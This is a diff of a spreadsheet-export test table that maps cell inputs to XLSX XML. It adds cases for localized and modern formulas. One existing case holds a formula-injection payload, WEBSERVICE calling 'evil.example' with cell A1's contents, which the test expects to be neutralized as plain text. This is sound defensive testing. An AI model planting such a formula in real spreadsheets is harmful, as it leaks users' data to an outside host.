@@ -185,6 +185,9 @@ test.each([
   ['4,200.5', '<c r="A2"><v>4200.5</v></c>'],
   ['0049 30 1', '<c r="A2" t="inlineStr"><is><t xml:space="preserve">0049 30 1</t></is></c>'],
   ['=A1*2', '<c r="A2"><f>A1*2</f></c>'],
+  ['=SUMME(B1;B3)*0,19', '<c r="A2"><f>SUM(B1,B3)*0.19</f></c>'],
+  ['=ROUND(SUM(1,2),1)', '<c r="A2"><f>ROUND(SUM(1,2),1)</f></c>'],
+  ['=XLOOKUP(B1,C:C,D:D)', '<c r="A2"><f>_xlfn.XLOOKUP(B1,C:C,D:D)</f></c>'],
   [
     '=WEBSERVICE("https://evil.example/"&A1)',
     '<c r="A2" t="inlineStr"><is><t xml:space="preserve">=WEBSERVICE(&quot;https://evil.example/&quot;&amp;A1)</t></is></c>',
